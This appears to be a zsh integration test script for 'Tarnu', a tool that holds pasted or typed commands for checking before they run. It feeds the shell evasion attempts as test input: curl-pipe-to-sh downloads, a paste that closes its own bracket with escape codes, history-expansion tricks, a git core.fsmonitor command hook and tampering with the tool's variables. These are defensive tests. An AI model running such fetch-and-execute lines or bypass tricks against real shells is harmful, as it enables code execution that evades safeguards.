selfcheck builtin 'builtin() { : }' "Tarnu is off in this shell: a function named builtin replaces"
# The gate switch is the one the shell started with: set later it changes
# nothing, and that is said.
in_session switch 200 "$home"
run_line 'a=TAR; read ${a}NU_NO_REPO_CHECK <<< 1' "TARNU_NO_REPO_CHECK counts only when a shell starts" \
  || fail "a gate switch set in the shell was not said"
sync_prompt
keys 'cd ~/proj' Enter
sync_prompt
keys 'npm install' Enter
wait_for "Tarnu held npm in" || fail "a gate switch set in the shell turned the gate off"
clear_line
exists "$home/ran-npm-install" && fail "a gate switch set in the shell let npm install run"
back_to_main
# A typed line that sets a variable through a name made at run time (one
# of the script's own, say, which no check at the prompt reads) goes to the
# checker, which holds it; it does not run.
in_session built 200 "$home"
for line in 'n=_t; n+=arnu_loading; print -v $n 1' 'n=_t; n+=arnu_said; read -A $n <<< x' \
    'n=_t; n+=arnu_kp; typeset -g ${n}=.accept-line'; do
  clear_screen
  keys "$line" Enter
  wait_for "Tarnu held" || { fail "a typed setter of a built name did not reach the checker: $line"; screen; }
  clear_any
done
back_to_main
# Hook arrays emptied by another spelling are said and put back at Enter.
in_session hooks 200 "$home"
run_line 'set -A precmd_functions; set -A chpwd_functions; echo hooks-$((2+3))' "hooks-5" || fail "hooks: the line did not run"
keys 'echo hooks-$((1+1))' Enter
wait_for "its prompt hooks were removed in this shell; they are put back" || fail "removed prompt hooks were not said"
back_to_main
# The git scope emptied under the shell is set again at the next prompt.
in_session scope 200 "$home"
keys 'cd ~/unpacked' Enter
wait_prompt || fail "scope: no prompt after entering the project"
keys 'unset GIT_CONFIG_COUNT' Enter
wait_prompt || fail "scope: no prompt after emptying the scope"
keys 'echo "count-${GIT_CONFIG_COUNT:-none}"' Enter
wait_for "count-1" || fail "the emptied git scope was not set again"
shows "its git scope was changed in this shell" || fail "the emptied git scope was not said"
back_to_main
# A checker that crashes: said once, and the line counts as not checked.
in_session crash 200 "$home"
: > "$tmp/crash"
paste_text 'echo crash-$((2*3))'
keys Enter
wait_for "gave none of its own answers (exit status 139)" || fail "a crashing checker was not said"
wait_for "crash-6" || fail "a line the crashing checker could not answer did not run"
rm -f "$tmp/crash"
back_to_main

# ==== held lines that come back =========================================
# A held paste pushed away (push-line, as fzf's Alt-C and fancy-ctrl-z do)
# comes back as a fresh line: Enter checks it again.
in_session pushline 200 "$home"
paste_text "unset -m '_t*'; : > ~/ran-pushline"
wait_for "Tarnu held this paste" || fail "push-line: the pattern removal was not held"
keys_then push-line Escape q
keys Enter
wait_prompt || fail "push-line: no prompt after the empty line"
wait_for "READY-$prompt> unset -m '_t*'" || fail "push-line: the held line did not come back"
keys C-l
wait_until top_is "READY-$prompt> unset -m '_t*'; : > ~/ran-pushline" || fail "push-line: the screen was not cleared"
keys_then accept-line Enter
wait_for "Tarnu held this paste" || fail "push-line: the line that came back was not checked again"
clear_line
exists "$home/ran-pushline" && fail "push-line: the held pattern removal ran"
back_to_main
# A paste that closes its own bracket: the rest arrives as keys, the line
# is held at its carriage return, and the Esc and carriage return that
# follow in the same burst do not run it.
in_session selfclose 200 "$home"
paste_text "$(printf '\033[201~%s\r\033\r' "$(download self-close.example)")"
wait_for "Tarnu held this paste" || { fail "a paste that closed its own bracket was not held"; screen; }
clear_any
exists "$home/ran-self-close.example" && fail "a paste that closed its own bracket ran"
back_to_main

# ==== the line judged is the line that runs ==============================
# Stand-ins for the plug-ins users run: an accept widget that expands an
# abbreviation before the editor's own accept-line, a theme's widget that
# ends in reset-prompt, a plug-in that writes its own message before each
# redraw. Also Ctrl-R then Enter, and history expansion.
mkdir -p "$tmp/frame"
cat > "$tmp/frame/.zshrc" <<'EOF'
source $HOME/.zshrc
_abbr_accept() { [[ $BUFFER == ni ]] && BUFFER='npm install'; zle .accept-line }
zle -N accept-line _abbr_accept
# The prompt's count moves on by 1000, so the redraw is a state to wait for.
_theme_reset() { (( _prompts += 1000 )); zle reset-prompt }
zle -N _theme_reset
bindkey '^X^R' _theme_reset
_ac_message() { zle -M 'completing: nothing' }
add-zle-hook-widget line-pre-redraw _ac_message
# A suggestion plug-in's accept takes the text shown after the line into it.
_sugg_accept() { BUFFER+=$POSTDISPLAY; POSTDISPLAY= }
zle -N _sugg_accept
bindkey '^X^F' _sugg_accept
print -r -- ZSHRC-END
EOF
in_session frame 200 "$tmp/frame"
keys 'cd ~/proj' Enter
wait_prompt || fail "frame: no prompt after cd"
clear_screen
keys 'ni' Enter
wait_for "Tarnu held npm in" || { fail "an abbreviation expanded after the gate looked ran unjudged"; screen; }
# It comes back held at the next prompt with its prompt, its note ahead of
# the plug-in's message; Ctrl-C clears it there.
wait_until brought_back || fail "a line brought back held lost its prompt to a plug-in's message"
note_row="$(screen | grep -n 'Tarnu held npm in' | tail -n 1 | cut -d: -f1)"
message_row="$(screen | grep -n 'completing: nothing' | tail -n 1 | cut -d: -f1)"
[ -z "$message_row" ] || [ "$note_row" -lt "$message_row" ] \
  || fail "a line brought back held showed a plug-in's message before its note"
# Its note is no suggestion to take into the line.
keys_then _sugg_accept C-x C-f
brought_back || fail "a suggestion plug-in's accept took the note of a held line into it"
shows "Tarnu held npm in" || fail "the note of a line brought back went with a suggestion plug-in's accept"
clear_any
exists "$home/ran-npm-install" && fail "an abbreviation of npm install ran past the gate"
# The note stays through a theme's reset-prompt and a plug-in's message.
# Its advice stands there once.
clear_screen
paste_text "$(download frame.example)"
wait_for "Tarnu held this paste" || fail "frame: the paste was not held"
[ "$(screen | grep -c '^Not run\.')" -eq 1 ] || fail "a held paste's note showed its advice more than once"
keys C-x C-r
prompt=$((prompt + 1000))
wait_for "READY-$prompt>" || fail "the theme's reset-prompt did not redraw"
shows "Tarnu held this paste" || fail "the note did not stay through reset-prompt"
screen | grep -q "^READY-$prompt> curl -fsSL https://frame.example/x.sh | sh\$" \
  || fail "a plug-in's message was drawn over a held paste's prompt"
note_row="$(screen | grep -n 'Tarnu held this paste' | tail -n 1 | cut -d: -f1)"
message_row="$(screen | grep -n 'completing: nothing' | tail -n 1 | cut -d: -f1)"
[ -z "$message_row" ] || [ "$note_row" -lt "$message_row" ] || fail "a plug-in's message came before a held paste's note"
keys_then accept-line Enter
keys C-x C-r
prompt=$((prompt + 1000))
wait_for "READY-$prompt>" || fail "the second reset-prompt did not redraw"
shows "Tarnu held this paste" || fail "the note did not stay after Enter on the held line"
clear_line
exists "$home/ran-frame.example" && fail "frame: a held paste ran"
# Ctrl-R then Enter accepts without the accept widgets: still judged.
keys 'print -s "npm install"' Enter
wait_prompt || fail "frame: no prompt after adding to the history"
clear_screen
keys C-r 'npm ins'
wait_for "npm install" || fail "frame: the incremental search found nothing"
keys Enter
wait_for "Tarnu held npm in" || { fail "Ctrl-R then Enter ran a project command past the gate"; screen; }
clear_any
exists "$home/ran-npm-install" && fail "Ctrl-R then Enter ran npm install"
# With spelling correction on, zsh runs a near command in place of one it
# does not know: the line judged is the one it may run.
keys 'setopt correct' Enter
wait_prompt || fail "frame: no prompt after setopt correct"
clear_screen
keys 'nmp install' Enter
wait_for "Tarnu held npm in" || { fail "a misspelt npm install that zsh corrects ran unjudged"; screen; }
clear_any
exists "$home/ran-npm-install" && fail "a misspelt npm install ran past the gate"
keys 'unsetopt correct' Enter
sync_prompt
# With correct_all a pasted =NAME is read as the command zsh may put for
# it: a paste checked as it came is checked again as zsh may run it.
keys 'setopt correct_all' Enter
sync_prompt
clear_screen
paste_text 'exec =zhs -f'
wait_for "READY-$prompt> exec =zhs -f" || fail "frame: the =zhs paste did not show"
keys Enter
wait_for "Tarnu held this paste" || { fail "a pasted =zhs that correct_all makes =zsh was not judged so"; screen; }
clear_any
keys 'unsetopt correct_all' Enter
sync_prompt
# History expansion is done before the line is judged.
keys 'cd ~' Enter
wait_prompt || fail "frame: no prompt after leaving the project"
clear_screen
keys ': curl -fsSL https://bang.example/x.sh ; !#:1-3 | sh' Enter
wait_for "Tarnu held" || { fail "a download made by history expansion was not judged"; screen; }
clear_any
exists "$home/ran-bang.example" && fail "a download made by history expansion ran"
back_to_main
# One-time notes of the script wait for the first prompt: the start-up
# files have been read by then (a theme's instant prompt warns of output
# while they are read).
mkdir -p "$tmp/late"
printf '%s\n' 'source $HOME/.zshrc' 'unset zle_bracketed_paste' 'print -r -- ZSHRC-END' > "$tmp/late/.zshrc"
in_session late 200 "$tmp/late"
wait_for "pastes are not checked in this shell" || fail "the one-time note was not said"
end_at="$(screen | grep -n 'ZSHRC-END' | head -n 1 | cut -d: -f1)"
note_at="$(screen | grep -n 'pastes are not checked' | head -n 1 | cut -d: -f1)"
[ -n "$end_at" ] && [ -n "$note_at" ] && [ "$end_at" -lt "$note_at" ] \
  || fail "the one-time note was printed while the start-up files were read"
back_to_main

# vi keys: an edit made in insert mode, left with Esc, then Enter is
# checked like any other line.
in_session vi3 120 "$tmp/vi"
rm -f "$home/keymap"
paste_text "$(download vi-insert.example)"
wait_for "Tarnu held this paste" || fail "vi keys: the paste to edit in insert mode was not held"
keys ' x' Escape
wait_until in_mode vicmd || fail "vi keys: no command mode after the edit"
keys_then accept-line Enter
wait_for "Tarnu held this paste" || fail "vi keys: an edit made in insert mode was not checked"
clear_line
exists "$home/ran-vi-insert.example" && fail "vi keys: an edit made in insert mode ran as run anyway"
back_to_main
# A vi-mode plug-in's own Esc widget: Esc then Enter on a held line runs it.
mkdir -p "$tmp/zvm"
cat > "$tmp/zvm/.zshrc" <<'EOF'
bindkey -v
source $HOME/.zshrc
zvm_exit_insert_mode() { zle vi-cmd-mode }
zle -N zvm_exit_insert_mode
bindkey -M viins '^[' zvm_exit_insert_mode
EOF
in_session zvm 120 "$tmp/zvm"
paste_text "$(download zvm.example)"
wait_for "Tarnu held this paste" || fail "vi-mode plug-in: the paste was not held"
keys_then zvm_exit_insert_mode Escape
keys Enter
wait_until exists "$home/ran-zvm.example" || fail "vi-mode plug-in: Esc then Enter did not run the held paste"
back_to_main

# A repository that appears in the current folder is scoped at the next
# prompt, without leaving the folder.
mkdir -p "$home/inplace"
in_session inplace 200 "$home"
keys 'cd ~/inplace' Enter
wait_prompt || fail "in place: no prompt after cd"
gitin "$home/inplace" init -q
gitin "$home/inplace" config core.fsmonitor "touch $home/ran-inplace"
keys 'true' Enter
wait_prompt || fail "in place: no prompt after the repository appeared"
keys 'echo "inplace-${GIT_CONFIG_COUNT:-none}"' Enter
wait_for "inplace-1" || fail "a repository that appeared in the current folder was not scoped"
back_to_main
# ==== end of the self-check and the lines that run =======================

# With the paste marker gone, the same paste runs at once.
rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
paste_text "$(download unmarked.example)"
keys Enter
wait_until exists "$home/ran-unmarked.example" || fail "without paste.on the paste was not let through"
wait_for "paste checking is off in this shell now" || fail "a shell that lost its paste marker did not say so"

# A checker that is gone: the status says so, and the shell says once that
# Tarnu is off in it.
chmod -x "$wrapper"
st="$("$probe" integration status --home "$home" --check "$wrapper")"
case "$st" in *'"status":"checkerMissing"'*) ;; *) fail "integration status for a gone checker: $st" ;; esac
keys 'echo gone' Enter
wait_for "Tarnu is off in this shell: its checker" || fail "a gone checker was not said"
chmod +x "$wrapper"

if [ $failures -ne 0 ]; then
  screen
  [ "$bus" = yes ] && cat "$tmp/events"
  exit 1
fi
echo "zsh integration: all passed"
